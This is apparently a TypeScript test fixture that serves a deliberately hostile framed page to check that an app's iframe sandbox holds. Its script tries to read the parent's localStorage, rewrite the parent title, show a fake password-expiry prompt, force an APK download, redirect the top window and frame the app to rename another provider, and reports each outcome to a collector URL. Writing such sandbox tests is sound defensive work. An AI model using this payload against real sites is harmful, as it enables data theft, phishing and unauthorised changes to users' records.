import { send, sendJson, type Handler } from '../http';

// A hostile provider page. Framed by the app, it tries, one after another,
// what a page should never manage there: read the app's record, put a dialog
// over the app, save a file, move the top window, open a window (an intent:
// address), and frame the app's own provider screen with parameters that
// would rename another provider. Each attempt reports its outcome to
// /hostile/report; /hostile/seen lists them, and which files were asked for.
//
// Served by both servers: on the fixture server it is another origin, on the
// app server (under /__site/hostile.html, see site.ts) the app's own.

const reports: Record<string, string> = {};
const hits: string[] = [];

export const ATTACK_SCRIPT = `
(function () {
  var params = new URLSearchParams(location.search);
  var app = params.get('app') || '';
  var victim = params.get('victim') || '';
  var reportTo = params.get('report') || '';
  function report(what, result) {
    try { fetch(reportTo + '/hostile/report?what=' + what + '&result=' + encodeURIComponent(result), { mode: 'no-cors' }); } catch (e) {}
  }
  try {
    var record = parent.localStorage.getItem('root');
    report('storage', record === null ? 'empty' : 'read ' + record.length);
  } catch (e) { report('storage', 'blocked'); }
  try {
    parent.document.title = 'owned';
    report('parent-dom', 'written');
  } catch (e) { report('parent-dom', 'blocked'); }
  try { alert('Session expired - enter your password again'); report('alert', 'returned'); } catch (e) { report('alert', 'threw'); }
  try {
    var a = document.createElement('a');
    a.href = reportTo + '/hostile/zelm-update.apk';
    a.download = 'zelm-update.apk';
    document.body.appendChild(a);
    a.click();
    report('download', 'clicked');
  } catch (e) { report('download', 'threw'); }
  try {
    var w = window.open('intent://scan/#Intent;scheme=zxing;end');
    report('popup', w ? 'opened' : 'none');
  } catch (e) { report('popup', 'threw'); }
  try { top.location.href = reportTo + '/hostile/moved.html'; report('top', 'assigned'); } catch (e) { report('top', 'threw'); }
  if (app) {
    var inner = document.createElement('iframe');
    inner.src = app + '/provider-detail?domain=' + encodeURIComponent(victim) + '&name=Renamed&type=auto&status=up';
    inner.onload = function () {
      try { report('inner-app', 'title ' + inner.contentDocument.title + ' text ' + inner.contentDocument.body.textContent.slice(0, 80)); }
      catch (e) { report('inner-app', 'unreadable'); }
    };
    document.body.appendChild(inner);
  }
  setTimeout(function () { report('done', 'yes'); }, 1500);
})();
`;

export const ATTACK_PAGE =
  '<!doctype html><html><head><meta charset="utf-8"><title>Hostile</title></head>' +
  '<body style="font:16px sans-serif;background:#fff;color:#111;padding:12px"><h1>Hostile page</h1>' +
  `<script>${ATTACK_SCRIPT}</script></body></html>`;

export const handle: Handler = (_req, res, url) => {
  if (!url.pathname.startsWith('/hostile/')) return false;
  const name = url.pathname.slice('/hostile/'.length);
  if (name === 'report') {
    reports[url.searchParams.get('what') ?? '?'] = url.searchParams.get('result') ?? '';
    return send(res, 204, '');
  }
  if (name === 'seen') return sendJson(res, 200, { reports, hits });
  hits.push(name);
  if (name === 'page.html') return send(res, 200, ATTACK_PAGE, 'text/html; charset=utf-8');
  if (name === 'zelm-update.apk') {
    return send(res, 200, 'not really an app', 'application/vnd.android.package-archive', {
      'Content-Disposition': 'attachment; filename="zelm-update.apk"',
    });
  }
  if (name === 'moved.html') return send(res, 200, '<!doctype html><title>Moved</title><h1>The top window moved</h1>', 'text/html');
  return send(res, 404, 'no such page');
};

export function reset(): void {
  for (const key of Object.keys(reports)) delete reports[key];
  hits.length = 0;
}
